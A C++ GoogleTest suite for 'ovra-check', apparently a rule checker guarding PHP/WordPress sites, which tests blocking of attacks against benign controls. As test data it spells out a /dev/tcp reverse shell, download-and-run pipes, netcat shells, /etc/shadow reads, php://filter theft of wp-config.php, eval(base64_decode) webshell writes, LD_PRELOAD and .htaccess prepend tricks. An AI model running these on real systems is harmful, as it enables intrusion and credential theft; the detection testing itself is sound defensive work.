// ovra-check through its real binary on the example rules that the real
// make-storage compiled: from the .rules file, from its dump and from an
// installed options directory with per-script rules; what it prints, its exit
// statuses, and its refusal of a bad command line.
#include <sys/stat.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "run_tool.h"

namespace fs = std::filesystem;

namespace {

// Runs the checker as a separate process and compares its exit status and printed text with fixed
// expectations. The suite setup compiles the example rules once into a temporary directory, and
// the tests share that directory through a static pointer, reading its `.rules`, `.rulesdump` and
// `rules.yaml`. Each call goes through `check()`, which uses the directory as working directory
// and returns status, stdout and stderr together. The expected statuses are 0 for a pass, 1 for a
// blocked call, 64 for a bad command line and 66 for rules that do not load.
class OvraCheck : public testing::Test {
 protected:
  // The order matters: `mkdump` takes as its source the `.rules` that `mkbin` has just written.
  static void SetUpTestSuite() {
    built_ = new TempDir;
    copy_dir(EXAMPLE_RULES, built_->path());
    ASSERT_EQ(run_tool(built_->path(), {"mkbin"}).status, 0);
    ASSERT_EQ(run_tool(built_->path(), {"mkdump", ".rules", ".rulesdump"}).status, 0);
  }
  static void TearDownTestSuite() {
    delete built_;
    built_ = nullptr;
  }
  static ToolResult check(std::vector<std::string> args) {
    return run_program(OVRA_CHECK_BIN, built_->path(), args);
  }
  static std::string rules() { return built_->file(".rules"); }
  static TempDir* built_;
};
TempDir* OvraCheck::built_ = nullptr;

const char kReverseShell[] = "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1";

TEST_F(OvraCheck, AMaliciousCallIsBlockedFromTheRulesFileAndFromTheDump) {
  for (const std::vector<std::string>& source :
       {std::vector<std::string>{"--rules", rules()},
        std::vector<std::string>{"--dump", built_->file(".rulesdump")}}) {
    SCOPED_TRACE(source[0]);
    std::vector<std::string> args = source;
    // Options go first and the two positional words, FUNCTION and SUBJECT, last, so the rule
    // source already in `args` stays in front.
    args.insert(args.end(), {"--script", "/var/www/site/index.php", "system", kReverseShell});
    const ToolResult r = check(args);
    EXPECT_EQ(r.status, 1) << r.err;
    // The whole text is compared, so an added, missing or reordered line fails the test. The last
    // line shows the subject's first byte after the check: the `b` of `bash` has become `B`. A
    // passing call prints no such line.
    EXPECT_EQ(r.out,
              "detected: 1\n"
              "rule_id: 1001\n"
              "recognizer: 4 Common recognizer\n"
              "action: block\n"
              "block_mode: 1\n"
              "description: Reverse shell through /dev/tcp or /dev/udp\n"
              "subject marked: B\n");
    EXPECT_EQ(r.err, "");
  }
}

TEST_F(OvraCheck, ABenignCallPasses) {
  const ToolResult r = check({"--rules", rules(), "system", "ls -l /var/www"});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out,
            "detected: 0\n"
            "rule_id: 0\n"
            "recognizer: 0 (none)\n"
            "action: (none)\n"
            "block_mode: 0\n"
            "description: (none)\n");
  // With `--log` the same harmless call names recognizer 2 instead of 0, yet the status stays 0:
  // being logged does not count as blocked.
  const ToolResult logged = check({"--rules", rules(), "--log", "system", "ls -l /var/www"});
  EXPECT_EQ(logged.status, 0);
  EXPECT_NE(logged.out.find("recognizer: 2 Log recognizer\n"), std::string::npos) << logged.out;
}

TEST_F(OvraCheck, PerScriptRulesOfAnInstalledOptionsDirectory) {
  TempDir options;
  fs::copy_file(rules(), options.file(".rules"));
  write_text(options.file(".ovra-lock"), "");
  fs::create_directory(options.file("phptarvosy.compiled.rules"));
  ASSERT_EQ(run_tool(options.file("phptarvosy.compiled.rules"),
                     {"mksbins", built_->file("rules.yaml")})
                .status,
            0);
  const std::vector<std::string> call = {"--options", options.path(), "system", "id"};
  std::vector<std::string> login = call;
  login.insert(login.begin(), {"--script", "/var/www/site/wp-login.php"});
  const ToolResult r = check(login);
  EXPECT_EQ(r.status, 1) << r.err;
  EXPECT_NE(r.out.find("rule_id: 5001\n"), std::string::npos) << r.out;
  std::vector<std::string> other = call;
  other.insert(other.begin(), {"--script", "/var/www/site/index.php"});
  EXPECT_EQ(check(other).status, 0);

  // A group rule that only logs (any mail leaving the host) does not hide the
  // script's rule that blocks it; elsewhere the mail is only logged.
  const ToolResult xmlrpc = check({"--options", options.path(), "--script", "/var/www/site/xmlrpc.php", "mail",
                                   "someone@example.org"});
  EXPECT_NE(xmlrpc.out.find("rule_id: 5004\n"), std::string::npos) << xmlrpc.out;
  EXPECT_NE(xmlrpc.out.find("action: block\n"), std::string::npos) << xmlrpc.out;
  const ToolResult elsewhere = check({"--options", options.path(), "--script", "/var/www/site/index.php", "mail",
                                      "someone@example.org"});
  EXPECT_NE(elsewhere.out.find("rule_id: 4001\n"), std::string::npos) << elsewhere.out;
  EXPECT_NE(elsewhere.out.find("action: log\n"), std::string::npos) << elsewhere.out;
}

// The example rules judged as a host judges them: an attack and its benign
// control per row. A rule that only logs never hides a later blocking rule,
// and an argument that switches the logger log mode on (php://input,
// php://filter/) never turns a block into a log entry; reading the request
// body, as WordPress does on every REST API and XML-RPC request, stays free.
TEST_F(OvraCheck, TheExampleRulesActAsTheHostActs) {
  struct Case {
    const char* label;
    std::vector<std::string> call;  // FUNCTION SUBJECT and --arg values
    std::string rule_id;
    std::string action;
    bool logger_mode;
  } cases[] = {
      {"the request body read", {"file_get_contents", "php://input"}, "0", "(none)", false},
      {"wp-config.php read through php://filter", {"file_get_contents", "php://filter/convert.base64-encode/resource=wp-config.php"}, "3007", "block", true},
      {"the request body included", {"include", "php://input"}, "3002", "block", true},
      {"a separator then secrets read", {"system", "; cat /etc/shadow"}, "1009", "block", false},
      {"a separator alone", {"system", "; ls"}, "1008", "log", false},
      {"eval written into a plugin's PHP file", {"file_put_contents", "/var/www/site/wp-content/plugins/hello/x.php", "--arg", "<?php eval(base64_decode('eA=='));"}, "2008", "block", false},
      {"plain PHP written into a plugin's PHP file", {"file_put_contents", "/var/www/site/wp-content/plugins/hello/x.php", "--arg", "<?php echo 1;"}, "2006", "log", false},
      // PHP takes wrapper and function names in any case, a function name
      // with a leading backslash and a comment between a call's tokens; a
      // shell is named by its path as often as by its name, and netcat takes
      // its options after the address too.
      {"PHP://FILTER in capitals", {"file_get_contents", "PHP://FILTER/read=convert.base64-encode/resource=wp-config.php"}, "3007", "block", false},
      {"a phar archive included as Phar://", {"include", "Phar://uploads/x.jpg/shell.php"}, "3002", "block", false},
      {"EVAL(BASE64_DECODE( in capitals", {"eval", "EVAL(BASE64_DECODE('ZWNobyAx'));"}, "1004", "block", false},
      {"eval(\\base64_decode( fully qualified", {"eval", "eval(\\base64_decode('ZWNobyAx'));"}, "1004", "block", false},
      {"eval(/**/base64_decode( with a comment", {"eval", "eval(/**/ base64_decode('ZWNobyAx'));"}, "1004", "block", false},
      {"a decoder named in a string, not called", {"eval", "echo 'eval is not base64_decode';"}, "0", "(none)", false},
      {"a download piped into /bin/sh", {"system", "curl -s http://203.0.113.7/x | /bin/sh"}, "1002", "block", false},
      {"a download piped into /usr/bin/bash", {"system", "wget -qO- http://203.0.113.7/x | /usr/bin/bash"}, "1002", "block", false},
      {"a download saved, not run", {"system", "curl -s -o /tmp/x.json https://api.wordpress.org/x"}, "0", "(none)", false},
      {"netcat's -e after the address", {"system", "nc 203.0.113.7 4444 -e /bin/sh"}, "1003", "kill", false},
      {"ncat --exec", {"system", "ncat --exec /bin/sh 203.0.113.7 4444"}, "1003", "kill", false},
      {"nc.traditional -c", {"system", "nc.traditional -c sh 203.0.113.7 4444"}, "1003", "kill", false},
      {"netcat probing a port", {"system", "nc -z -w 2 127.0.0.1 3306"}, "0", "(none)", false},
      // The loader's variables make sendmail or any later command run a
      // library; mb_send_mail takes the same headers as mail.
      {"LD_PRELOAD set", {"putenv", "LD_PRELOAD=/var/www/site/wp-content/uploads/x.so"}, "1010", "block", false},
      {"a time zone set", {"putenv", "TZ=UTC"}, "0", "(none)", false},
      // Apache's handler names and PHP's prepend settings run an image as PHP
      // as well as a MIME type does; php-fpm reads .user.ini as Apache reads
      // .htaccess.
      {".htaccess with AddHandler php-script", {"file_put_contents", "/var/www/site/wp-content/uploads/.htaccess", "--arg", "AddHandler php-script .jpg"}, "2004", "block", false},
      {".htaccess prepending a file", {"file_put_contents", "/var/www/site/wp-content/uploads/.htaccess", "--arg", "php_value auto_prepend_file /var/www/site/wp-content/uploads/x.jpg"}, "2004", "block", false},
      {".user.ini prepending a file", {"file_put_contents", "/var/www/site/.user.ini", "--arg", "auto_prepend_file = wp-content/uploads/x.jpg"}, "2004", "block", false},
      {".user.ini with a memory limit", {"file_put_contents", "/var/www/site/.user.ini", "--arg", "memory_limit = 256M"}, "0", "(none)", false},
      {".htaccess with rewrite rules", {"file_put_contents", "/var/www/site/.htaccess", "--arg", "RewriteEngine On\nRewriteRule . /index.php [L]"}, "0", "(none)", false},
      {"headers injected through mb_send_mail", {"mb_send_mail", "victim@example.com\r\nBcc: list@example.net"}, "4003", "block", false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    std::vector<std::string> args = {"--rules", rules(), "--script", "/var/www/site/wp-admin/x.php"};
    // The --arg options first, FUNCTION and SUBJECT last.
    for (size_t i = 2; i + 1 < c.call.size(); i += 2) args.insert(args.end(), {c.call[i], c.call[i + 1]});
    args.insert(args.end(), {"--", c.call[0], c.call[1]});
    const ToolResult r = check(args);
    EXPECT_EQ(r.err, "");
    EXPECT_NE(r.out.find("rule_id: " + c.rule_id + "\n"), std::string::npos) << r.out;
    EXPECT_NE(r.out.find("action: " + c.action + "\n"), std::string::npos) << r.out;
    EXPECT_EQ(r.out.find("logger mode: on") != std::string::npos, c.logger_mode) << r.out;
  }
}

// The same calls get the same verdict from an options directory that holds
// the multi-pattern database beside the image as from the image alone (the
// database used to enforce only the rules it carried: 1001 of these).
TEST_F(OvraCheck, TheDatabaseModeEnforcesEveryExampleRule) {
  TempDir sources;
  copy_dir(EXAMPLE_RULES, sources.path());
  ASSERT_EQ(run_tool(sources.path(), {"mkbin"}).status, 0);
  const ToolResult made = run_program(MAKE_DATABASE_BIN, sources.path(), {});
  ASSERT_EQ(made.status, 0) << made.err;
  TempDir options;
  for (const char* name : {".rules", ".rules.v2", "pd-combined-compiled"})
    fs::copy_file(sources.file(name), options.file(name));
  write_text(options.file(".ovra-lock"), "");
  fs::create_directory(options.file("phptarvosy.compiled.rules"));
  struct Case {
    const char* function;
    const char* subject;
    const char* rule_id;
  } cases[] = {
      {"system", kReverseShell, "1001"},
      {"eval", "eval(base64_decode('ZWNobyAx'));", "1004"},
      {"system", "; cat /etc/shadow", "1009"},
      {"system", "curl -s http://203.0.113.7/x | sh", "1002"},
      {"system", "nc -e /bin/sh 203.0.113.7 4444", "1003"},
      {"include", "php://input", "3002"},
      {"system", "ls -la /var/www", "0"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.subject);
    for (const std::vector<std::string>& source :
         {std::vector<std::string>{"--rules", sources.file(".rules")},
          std::vector<std::string>{"--options", options.path()}}) {
      std::vector<std::string> args = source;
      args.insert(args.end(), {"--script", "/var/www/site/wp-admin/x.php", "--", c.function, c.subject});
      const ToolResult r = check(args);
      EXPECT_NE(r.out.find(std::string("rule_id: ") + c.rule_id + "\n"), std::string::npos)
          << source[0] << "\n" << r.out << r.err;
    }
  }
}

TEST_F(OvraCheck, BadCommandLinesAreRefusedWithAMessageAndTheUsage) {
  struct Case {
    std::vector<std::string> args;
    std::string message;
  } cases[] = {
      {{"--bogus", "system", "x"}, "ovra-check: unknown option '--bogus'\n"},
      {{"--rules", rules(), "system"}, "ovra-check: expected FUNCTION and SUBJECT\n"},
      {{"--rules"}, "ovra-check: option --rules needs a value\n"},
      {{"--min-level", "12x", "system", "x"}, "ovra-check: option --min-level needs a whole number\n"},
      {{"--group-id", "99999999999", "system", "x"}, "ovra-check: option --group-id needs a whole number\n"},
      {{"--rules", rules(), "--dump", rules(), "system", "x"},
       "ovra-check: --rules and --dump exclude each other\n"},
      {{"--rinit"}, "ovra-check: --rinit needs exactly one SCRIPT\n"},
      {{"--arg-file"}, "ovra-check: option --arg-file needs a value\n"},
      // One source of rules: with two, one of them used to be ignored.
      {{"--rules", rules(), "--options", built_->path(), "system", "x"},
       "ovra-check: --rules and --options exclude each other\n"},
      {{"--options", built_->path(), "--dump", rules(), "system", "x"},
       "ovra-check: --dump and --options exclude each other\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.message);
    const ToolResult r = check(c.args);
    EXPECT_EQ(r.status, 64);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err.substr(0, c.message.size()), c.message);
    EXPECT_NE(r.err.find("Usage:\n  ovra-check [options] FUNCTION SUBJECT\n"), std::string::npos);
  }
  const ToolResult help = check({"--help"});
  EXPECT_EQ(help.status, 0);
  EXPECT_EQ(help.out.rfind("Usage:\n", 0), 0u);
}

// A load failure names what was loaded and why, not only the status number.
TEST_F(OvraCheck, RulesThatCannotBeLoadedAreReported) {
  TempDir scratch;
  write_text(scratch.file("damaged.rules"), "not an image");
  write_text(scratch.file("damaged.dump"), std::string(64, 'd'));
  TempDir empty_options;
  const std::string no_image =
      "(status 2: no image could be restored: the file is damaged, truncated or no rules image)\n";
  struct Case {
    std::vector<std::string> source;
    std::string err;
  } cases[] = {
      {{"--rules", scratch.file("damaged.rules")},
       "ovra-check: rules not loaded from " + scratch.file("damaged.rules") + " " + no_image},
      {{"--dump", scratch.file("damaged.dump")},
       "ovra-check: rules not loaded from " + scratch.file("damaged.dump") +
           " (the dump does not map at its address, or is damaged) " + no_image},
      {{"--options", empty_options.path()},
       "ovra-check: rules not loaded from the options directory " + empty_options.path().string() + "/ " +
           no_image},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.source[1]);
    std::vector<std::string> args = c.source;
    args.insert(args.end(), {"system", "x"});
    const ToolResult r = check(args);
    EXPECT_EQ(r.status, 66);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, c.err);
  }
}

// Every file of the command line is looked at before use and refused with its
// name: a directory as subject file used to abort (134), /dev/zero to eat
// memory until killed, a FIFO as rules or dump to hang, and a missing, empty
// or misplaced whitelist or malware directory to be ignored with a verdict.
TEST_F(OvraCheck, FilesThatCannotBeUsedAreRefusedWithTheirName) {
  TempDir scratch;
  const std::string fifo = scratch.file("fifo");
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  const std::string dir = scratch.path().string();
  const std::string missing = scratch.file("missing");
  const std::string huge = scratch.file("huge");
  write_text(huge, "");
  fs::resize_file(huge, (uintmax_t{16} << 20) + 1);  // sparse
  const std::string garbage = scratch.file("garbage");
  write_text(garbage, "");
  const std::string text = scratch.file("text");
  write_text(text, "id\n");
  const std::string enoent = ": No such file or directory\n";
  const std::string not_regular = ": not a regular file\n";
  struct Case {
    std::vector<std::string> options;
    std::string err;
  } cases[] = {
      {{"--subject-file", dir}, "ovra-check: --subject-file " + dir + not_regular},
      {{"--subject-file", "/dev/zero"}, "ovra-check: --subject-file /dev/zero" + not_regular},
      {{"--subject-file", fifo}, "ovra-check: --subject-file " + fifo + not_regular},
      {{"--subject-file", missing}, "ovra-check: --subject-file " + missing + enoent},
      {{"--subject-file", huge}, "ovra-check: --subject-file " + huge + ": larger than 16777216 bytes (16 MiB)\n"},
      {{"--arg-file", fifo, "--subject-file", text}, "ovra-check: --arg-file " + fifo + not_regular},
      {{"--arg-file", missing, "--subject-file", text}, "ovra-check: --arg-file " + missing + enoent},
      {{"--arg-file", huge, "--subject-file", text}, "ovra-check: --arg-file " + huge + ": larger than 16777216 bytes (16 MiB)\n"},
      {{"--rules", fifo, "--subject-file", text}, "ovra-check: --rules " + fifo + not_regular},
      {{"--rules", missing, "--subject-file", text}, "ovra-check: --rules " + missing + enoent},
      {{"--dump", fifo, "--subject-file", text}, "ovra-check: --dump " + fifo + not_regular},
      {{"--dump", missing, "--subject-file", text}, "ovra-check: --dump " + missing + enoent},
      {{"--options", text, "--subject-file", text}, "ovra-check: --options " + text + ": not a directory\n"},
      {{"--options", missing, "--subject-file", text}, "ovra-check: --options " + missing + enoent},
      {{"--whitelist", missing, "--subject-file", text}, "ovra-check: --whitelist " + missing + enoent},
      {{"--whitelist", dir, "--subject-file", text}, "ovra-check: --whitelist " + dir + not_regular},
      {{"--whitelist", fifo, "--subject-file", text}, "ovra-check: --whitelist " + fifo + not_regular},
      {{"--whitelist", garbage, "--subject-file", text},
       "ovra-check: --whitelist " + garbage + ": no whitelist entry read (not a rules whitelist file?)\n"},
      {{"--malware-dir", missing, "--subject-file", text}, "ovra-check: --malware-dir " + missing + enoent},
      {{"--malware-dir", text, "--subject-file", text}, "ovra-check: --malware-dir " + text + ": not a directory\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.err);
    std::vector<std::string> args = c.options;
    if (std::find(args.begin(), args.end(), "--rules") == args.end() &&
        std::find(args.begin(), args.end(), "--dump") == args.end() &&
        std::find(args.begin(), args.end(), "--options") == args.end()) {
      args.insert(args.begin(), {"--rules", rules()});
    }
    args.push_back("system");
    const ToolResult r = check(args);
    EXPECT_EQ(r.status, 66);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, c.err);
  }
}

// The controls: what the checks above refuse stays usable when it is sound.
// A subject of exactly 16 MiB is read, a rules whitelist entry excuses the
// script's rule, and a malware directory is taken.
TEST_F(OvraCheck, SoundFilesAreUsed) {
  TempDir scratch;
  std::string subject = kReverseShell;
  subject.resize(size_t{16} << 20, ' ');
  write_text(scratch.file("subject"), subject);
  const ToolResult big = check({"--rules", rules(), "--subject-file", scratch.file("subject"), "system"});
  EXPECT_EQ(big.status, 1) << big.err;
  EXPECT_NE(big.out.find("rule_id: 1001\n"), std::string::npos) << big.out;

  // Version 4: "/var/www/site/index.php" (23 characters and its NUL) with
  // rule 1001.
  std::string wl = std::string("\x04\0\0\0\x18\0", 6) + "/var/www/site/index.php" + std::string("\0\x01\xe9\x03\0\0", 6);
  write_text(scratch.file("whitelist"), wl);
  fs::create_directory(scratch.file("markers"));
  const std::vector<std::string> call = {"--rules", rules(), "--script", "/var/www/site/index.php",
                                         "--malware-dir", scratch.file("markers"), "system", kReverseShell};
  const ToolResult plain = check(call);
  EXPECT_EQ(plain.status, 1) << plain.err;
  std::vector<std::string> listed = call;
  listed.insert(listed.begin(), {"--whitelist", scratch.file("whitelist")});
  const ToolResult excused = check(listed);
  EXPECT_EQ(excused.status, 0) << excused.err << excused.out;
  EXPECT_EQ(excused.err, "");
}

}  // namespace
